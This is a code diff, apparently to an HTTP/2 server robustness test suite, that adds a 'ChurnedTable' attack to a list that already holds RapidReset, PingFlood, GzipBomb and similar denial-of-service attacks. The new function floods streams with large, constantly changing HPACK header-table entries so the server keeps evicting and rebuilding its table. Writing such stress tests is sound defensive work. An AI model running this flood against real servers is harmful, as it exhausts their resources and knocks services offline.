@@ -21,6 +21,8 @@ using enum Http2Attack;
 
 constexpr std::size_t TableEntry = 4000;
 constexpr int References = 3000;
+/// Table entries that each call of a churned table adds, within the bound of a header list.
+constexpr uint32_t ChurnedEntries = 3;
 constexpr std::size_t Bomb = std::size_t(1) << 30;
 /// What an attacker sends at once before it looks at the time again.
 constexpr std::size_t Batch = 64 * 1024;
@@ -64,6 +66,8 @@ public:
             return _connection.Preface() && Send(RawHttp2::Headers, RawHttp2::EndHeaders, 1, EchoCall())
                        ? Repeated(RawHttp2::Data, std::string(1, '\0'), 1, /*prefaced=*/true, RawHttp2::Padded)
                        : _sent;
+        case ChurnedTable:
+            return Churned();
         }
         return 0;
     }
@@ -119,6 +123,26 @@ private:
                 }
                 Drain();
             }
+        }
+        return _sent;
+    }
+
+    long long Churned() {
+        if (!_connection.Preface()) {
+            return _sent;
+        }
+        const uint8_t flags = RawHttp2::EndHeaders | RawHttp2::EndStream;
+        for (uint32_t stream = 1; Going() && stream < 0x7fffffff; stream += 2) {
+            // Each entry fills the table alone, and differs from the one that it evicts.
+            Hpack headers;
+            headers.Call(Rpc::Echo.Path, _authorization);
+            for (uint32_t entry = 0; entry < ChurnedEntries; ++entry) {
+                headers.Indexing("x-churn", std::string(TableEntry, char('a' + (stream / 2 + entry) % 26)));
+            }
+            if (!Send(RawHttp2::Headers, flags, stream, headers.Bytes())) {
+                break;
+            }
+            Drain();
         }
         return _sent;
     }
@@ -224,13 +248,15 @@ std::string_view NameOf(Http2Attack attack) {
         return "UnknownFrames";
     case PaddedEmptyData:
         return "PaddedEmptyData";
+    case ChurnedTable:
+        return "ChurnedTable";
     }
     return "?";
 }
 
 std::vector<Http2Attack> AllHttp2Attacks() {
-    return {EndlessHeaders, ReusedTableEntry,  GzipBomb,  PingFlood,     SettingsFlood,  RapidReset,
-            ZeroWindow,     WindowUpdateOfOne, EmptyData, UnknownFrames, PaddedEmptyData};
+    return {EndlessHeaders, ReusedTableEntry,  GzipBomb,  PingFlood,     SettingsFlood,   RapidReset,
+            ZeroWindow,     WindowUpdateOfOne, EmptyData, UnknownFrames, PaddedEmptyData, ChurnedTable};
 }
 
 void PrepareHttp2Attack(Http2Attack attack) {
